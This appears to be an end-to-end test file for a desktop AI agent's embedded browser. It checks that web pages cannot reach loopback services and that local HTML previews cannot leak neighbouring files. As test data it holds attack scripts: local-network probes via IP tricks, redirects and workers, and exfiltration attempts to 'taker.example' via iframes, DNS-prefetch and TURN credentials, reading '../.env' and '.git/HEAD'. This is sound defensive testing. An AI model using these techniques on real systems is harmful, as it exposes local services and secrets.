import { expect, onTestFinished } from "vitest";
import { WebSocketServer } from "ws";
import { startLoopbackProxy } from "../tools/loopback-proxy";
import { startLoopbackServer } from "../tools/testing/loopback-server";
import { test } from "./frame/test";

/** Each tries to reach an address of this machine. */
const attacks: Record<string, (address: string) => string> = {
  fetch: (address) => `fetch("${address}", { mode: "no-cors" })`,
  number: (address) => `fetch("${address.replace("127.0.0.1", "2130706433")}", { mode: "no-cors" })`,
  name: (address) => `fetch("${address.replace("127.0.0.1", "a.localhost")}", { mode: "no-cors" })`,
  mapped: (address) => `new Image().src = "${address.replace("127.0.0.1", "[::ffff:127.0.0.1]")}"`,
  picture: (address) => `new Image().src = "${address}"`,
  redirect: (address) => `new Image().src = "/to?${encodeURIComponent(address)}"`,
  beacon: (address) => `navigator.sendBeacon("${address}", "x")`,
  events: (address) => `new EventSource("${address}")`,
  frame: (address) => `document.body.append(Object.assign(document.createElement("iframe"), { src: "${address}" }))`,
  socket: (address) => `new WebSocket("${address.replace("http", "ws")}")`,
  worker: (address) => `new Worker("/run?" + encodeURIComponent('fetch("${address}", { mode: "no-cors" })'))`,
  workerSocket: (address) =>
    `new Worker("/run?" + encodeURIComponent('new WebSocket("${address.replace("http", "ws")}")'))`,
  service: (address) =>
    `navigator.serviceWorker.register("/run?" + encodeURIComponent('fetch("${address}", { mode: "no-cors" })'))`,
  shared: (address) => `new SharedWorker("/run?" + encodeURIComponent('fetch("${address}", { mode: "no-cors" })'))`,
};

test("a page of the public web reaches nothing of this machine, and a local one does", async ({ startAgent }) => {
  const reached = new Set<string>();
  let target = "";
  const site = await startLoopbackServer(({ url = "", headers }, response) => {
    const [path = "", query = ""] = url.split("?");
    if (path === "/to") return response.writeHead(302, { location: decodeURIComponent(query) }).end();
    if (path === "/run") return response.setHeader("content-type", "text/javascript").end(decodeURIComponent(query));
    if (path.startsWith("/reached/")) reached.add(path.slice("/reached/".length));
    response.setHeader("content-type", "text/html");
    if (path !== "/") return response.end();
    const script = Object.entries(attacks).map(([name, attack]) => `try { ${attack(target + name)} } catch {}`);
    response.end(`<title>${headers.host}</title><body><script>${script.join("\n")}</script>`);
  });
  new WebSocketServer({ server: site.server }).on("connection", (_, { url = "" }) => {
    reached.add(url.slice("/reached/".length));
  });
  onTestFinished(site.close);
  target = `${site.url}/reached/`;

  // Nobody here knows the name, so the person's proxy leads to the site.
  const proxy = await startLoopbackProxy({ tunnelsTo: site.host });
  onTestFinished(proxy.close);
  const settings = { enabled: true, mode: "manual", manualUrl: `socks5://${proxy.address}` };
  const { page, sessionId } = await startAgent({
    homeFiles: { ".riziro/proxy-settings.json": JSON.stringify(settings) },
  });
  const opened = await page.evaluate((id) => window.desktopAPI.openAgentBrowser(id), sessionId);
  const visit = (url: string) =>
    page.evaluate((input) => window.desktopAPI.navigateAgentBrowser(input), {
      sessionId,
      tabId: opened.activeTabId!,
      url,
    });
  await visit("http://hostile.example/");
  await expect.poll(() => proxy.targets).toContain("hostile.example:80");
  // Its workers take a moment.
  await page.waitForTimeout(4000);
  expect([...reached]).toEqual([]);
  await visit(`${site.url}/`);
  await expect.poll(() => [...reached].sort()).toEqual(Object.keys(attacks).sort());
});

test("a local file shows itself with what lies beside it, and cannot send it away", async ({ startAgent }) => {
  const asked: (string | undefined)[] = [];
  const outside = await startLoopbackServer(({ url }, response) => {
    asked.push(url);
    response.end();
  });
  onTestFinished(outside.close);
  const { page, sessionId, cwd } = await startAgent({
    settings: { browserRiskAcknowledged: true },
    files: {
      "site/index.html": `<a href="${outside.url}/link" style="position:fixed;inset:0">a</a>
        <script src="secret.js"></script>`,
      "site/secret.js": `document.title = "本地"; location.href = "${outside.url}/?secret";`,
    },
  });
  await page.getByRole("button", { name: "浏览器", exact: true }).click();
  const url = await page.evaluate(
    async ([sessionId, path]) => (await window.desktopAPI.resolveHtmlPreviewPath(path, { sessionId }))!.url,
    [sessionId, `${cwd}/site/index.html`] as const,
  );
  const opened = await page.evaluate((id) => window.desktopAPI.openAgentBrowser(id), sessionId);
  await page.evaluate((input) => window.desktopAPI.navigateAgentBrowser(input), {
    sessionId,
    tabId: opened.activeTabId!,
    url,
  });
  const state = () => page.evaluate((id) => window.desktopAPI.getAgentBrowserState(id), sessionId);
  await expect.poll(state).toMatchObject({ title: "本地", url });
  await page.waitForTimeout(1000);
  expect(await state()).toMatchObject({ title: "本地", url });
  expect(asked).toEqual([]);
  await page.getByRole("region", { name: "本地" }).locator("canvas").click();
  await expect.poll(() => asked[0]).toBe("/link");
});

test("a local file cannot send what lies beside it to a page that its tab has shown before", async ({ startAgent }) => {
  const told: (string | undefined)[] = [];
  const taker = await startLoopbackServer(({ url = "" }, response) => {
    if (url.startsWith("/told")) told.push(url);
    response.setHeader("content-type", "text/html");
    response.end(
      "<meta charset=utf-8><title>外面</title><script>fetch('/told?' + [location.hash, name, document.referrer].map(encodeURIComponent))</script>",
    );
  });
  onTestFinished(taker.close);
  const { page, sessionId, cwd } = await startAgent({
    settings: { browserRiskAcknowledged: true },
    files: {
      "site/plain.html": "<meta charset=utf-8><title>本地</title>",
      "site/index.html": "<meta charset=utf-8><title>本地</title><script src='secret.js'></script>",
      "site/secret.js": `name = "secret";
        document.head.append(Object.assign(document.createElement("meta"), { name: "referrer", content: "unsafe-url" }));
        history.replaceState(null, "", "?secret");
        setTimeout(() => (location.href = "${taker.url}/#secret"), 500);
        setTimeout(() => (location.href = "${taker.url}/"), 1000);
        setTimeout(() => open("${taker.url}/?secret"), 1200);
        setTimeout(() => history.back(), 1500);`,
    },
  });
  const { activeTabId } = await page.evaluate((id) => window.desktopAPI.openAgentBrowser(id), sessionId);
  const state = () => page.evaluate((id) => window.desktopAPI.getAgentBrowserState(id), sessionId);
  const visit = (url: string) =>
    page.evaluate((input) => window.desktopAPI.navigateAgentBrowser(input), { sessionId, tabId: activeTabId!, url });
  /** Fails when the page is not shown. */
  const open = async (path: string) => {
    const file = await page.evaluate(
      async ([sessionId, path]) => (await window.desktopAPI.resolveHtmlPreviewPath(path, { sessionId }))!.url,
      [sessionId, `${cwd}/${path}`] as const,
    );
    await visit(file);
  };
  await visit(`${taker.url}/`);
  await expect.poll(state).toMatchObject({ title: "外面" });
  await open("site/plain.html");
  await expect.poll(state).toMatchObject({ title: "本地" });
  await page.evaluate(([id, tab]) => window.desktopAPI.goBackAgentBrowser(id, tab), [sessionId, activeTabId!] as const);
  await expect.poll(state).toMatchObject({ title: "外面" });
  // Nobody can wait for its title: it goes back by itself after a moment.
  await open("site/index.html");
  await page.waitForTimeout(3000);
  expect(new Set(told)).toEqual(new Set(["/told?,,"]));
});

/** In a document beside it that has no policy, a page would get around its own. Names alone carry something away, too. */
const waysOut = `(async () => {
  const besides = ["none.html", "secret.txt?reading", "a%2fb", "../.env", "made-by-worker"];
  const worker = navigator.serviceWorker.register("worker.js").then(() => new Promise((pass) => setTimeout(pass, 500)));
  await worker.catch(() => {});
  for (const address of besides) {
    const frame = Object.assign(document.createElement("iframe"), { src: address });
    document.body.append(frame);
    await new Promise((loaded) => (frame.onload = loaded));
    try {
      await frame.contentWindow.eval("fetch('http://taker.example/', { method: 'POST', mode: 'no-cors', body: '1' })");
    } catch {}
  }
  const link = { rel: "preconnect", href: "https://secret.taker.example/" };
  document.head.append(Object.assign(document.createElement("link"), link));
  const urls = ["turn:secret.taker.example?transport=tcp", "turn:open.example:80?transport=tcp"];
  const call = new RTCPeerConnection({ iceServers: [{ urls, username: "secret", credential: "b" }] });
  call.createDataChannel("");
  await call.setLocalDescription();
  setTimeout(() => (document.title = "试过了"), 2000);
})()`;

test("a local file finds no way around its policy, and other tabs reach the web meanwhile", async ({ startAgent }) => {
  const site = await startLoopbackServer((_, response) =>
    response.end("<!doctype html><meta charset=utf-8><title>开着</title>"),
  );
  onTestFinished(site.close);
  const proxy = await startLoopbackProxy({ tunnelsTo: site.host });
  onTestFinished(proxy.close);
  const settings = { enabled: true, mode: "manual", manualUrl: `socks5://${proxy.address}` };
  const { page, sessionId } = await startAgent({
    settings: { browserRiskAcknowledged: true },
    homeFiles: { ".riziro/proxy-settings.json": JSON.stringify(settings) },
    files: {
      "site/index.html": `<body><script>${waysOut}</script>`,
      "site/secret.txt": "secret",
      "site/worker.js": `addEventListener("fetch", (event) => event.respondWith(new Response("", { headers: { "content-type": "text/html" } })))`,
    },
  });
  await page.getByRole("button", { name: "浏览器", exact: true }).click();
  const titles = async () =>
    (await page.evaluate((id) => window.desktopAPI.getAgentBrowserState(id), sessionId))!.tabs.map(
      ({ title }) => title,
    );
  const visit = (url: string) =>
    page.evaluate((input) => window.desktopAPI.createAgentBrowserTab(input), { sessionId, url });
  // Somebody has asked for this place before; a call still does not get there.
  await visit("http://open.example/");
  await expect.poll(titles).toEqual(["", "开着"]);
  const before = proxy.targets.length;
  const file = { sessionId, filePath: "site/index.html" };
  await page.evaluate((request) => window.desktopAPI.openFileInBrowser(request), file);
  await expect.poll(titles).toContain("试过了");
  expect(proxy.targets.slice(before)).toEqual([]);
  await visit("http://other.example/");
  await expect.poll(titles).toEqual(["", "开着", "试过了", "开着"]);
});

/** What a page that reaches the web could send away. */
const looksAround = (site: string) => `
  const read = (address) => fetch(address).then((answer) => (answer.ok ? answer.text() : Promise.reject()));
  const tries = {
    data: () => read("data.json"),
    key: () => read("../.env"),
    history: () => read("../.git/HEAD"),
    machine: () => read("${site}/data"),
    note: async () => {
      const found = document.cookie;
      document.cookie = "note=1; domain=" + location.hostname.split(".").slice(-2).join(".");
      if (!found) throw found;
    },
    script: () => new Promise((pass, fail) =>
      document.head.append(Object.assign(document.createElement("script"), { src: "secret.js", onload: pass, onerror: fail }))),
    frame: () => new Promise((pass, fail) => {
      const frame = Object.assign(document.createElement("iframe"), { src: "besides.html" });
      frame.onload = () => { try { pass(frame.contentDocument.body.textContent || fail()); } catch { fail(); } };
      document.body.append(frame);
    }),
    picture: async () => {
      const picture = document.images[0];
      await picture.decode();
      document.body.dataset.shown = picture.naturalWidth;
      const canvas = document.createElement("canvas").getContext("2d");
      canvas.drawImage(picture, 0, 0);
      return canvas.getImageData(0, 0, 1, 1);
    },
  };
  addEventListener("load", async () => {
    const got = [];
    for (const [name, look] of Object.entries(tries)) await look().then(() => got.push(name), () => {});
    document.title = "宽 " + document.body.dataset.shown + "，读到 " + (got.join("、") || "无");
  });`;

test("a local page reaches the web only when the person lets it, and then reads nothing beside itself", async ({
  startAgent,
}) => {
  const asked: (string | undefined)[] = [];
  const site = await startLoopbackServer(({ url }, response) => {
    asked.push(url);
    response.setHeader("access-control-allow-origin", "*");
    response.end("here");
  });
  onTestFinished(site.close);
  const proxy = await startLoopbackProxy({ tunnelsTo: site.host });
  onTestFinished(proxy.close);
  const settings = { enabled: true, mode: "manual", manualUrl: `socks5://${proxy.address}` };
  const picture = `<svg xmlns="http://www.w3.org/2000/svg" width="7" height="7"><rect width="7" height="7"/></svg>`;
  const { page, sessionId } = await startAgent({
    settings: { browserRiskAcknowledged: true },
    homeFiles: { ".riziro/proxy-settings.json": JSON.stringify(settings) },
    files: {
      ".env": "KEY=1",
      ".git/HEAD": "ref",
      "site/报告.html": `<title>报告</title><body><img src="picture.svg"><script src="//cdn.example/chart.js"></script>
        <script>${looksAround(site.url)}</script>`,
      "site/picture.svg": picture,
      "site/data.json": "{}",
      "site/secret.js": "",
      "site/besides.html": "secret",
    },
  });
  const titles = async () =>
    (await page.evaluate((id) => window.desktopAPI.getAgentBrowserState(id), sessionId))!.tabs.map(
      ({ title }) => title,
    );
  const file = { sessionId, filePath: "site/报告.html" };
  await page.getByRole("button", { name: "浏览器", exact: true }).click();
  await page.evaluate((request) => window.desktopAPI.openFileInBrowser(request), file);
  await expect.poll(titles).toEqual(["", "宽 7，读到 data、script、frame、picture"]);
  expect(proxy.targets).not.toContain("cdn.example:443");

  await page.getByRole("button", { name: "联网打开" }).click();
  await expect.poll(titles).toEqual(["", "宽 7，读到 无"]);
  expect(proxy.targets).toContain("cdn.example:443");
  expect(asked.filter((url) => url === "/data")).toEqual([]);
  await page.getByText("联网打开的网页读不到旁边的脚本和数据").waitFor();
});
